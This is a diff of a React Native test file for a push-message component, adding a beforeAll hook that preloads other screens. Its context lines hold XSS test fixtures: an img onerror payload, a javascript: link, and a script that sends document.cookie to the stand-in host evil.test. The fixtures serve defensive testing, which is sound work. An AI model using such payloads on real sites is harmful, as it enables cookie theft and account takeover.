@@ -2,6 +2,7 @@ import { screen } from '@testing-library/react-native';
 import { StyleSheet } from 'react-native';
 
 import { renderWithApp } from '../../testing/renderwithapp';
+import { loadOtherScreens } from '../loadotherscreens';
 import { PushMessageBox } from './pushmessagebox';
 
 const HTML_TITLE = '<b>Lift</b> <img src=x onerror="alert(1)"> &amp; <a href="javascript:alert(1)">hier</a>';
@@ -9,6 +10,10 @@ const HTML_BODY = '<script>fetch("https://evil.test/?c="+document.cookie)</scrip
 const LONG = 'Achtung! '.repeat(20000) + '<i>Ende</i>';
 
 describe('push message with hostile data', () => {
+  // The picture view comes with the other screens' chunk; on a cold transform cache, loading it
+  // takes longer than one test may.
+  beforeAll(() => loadOtherScreens(), 120_000);
+
   it.each([
     [
       'HTML in title and body, plain-http picture',
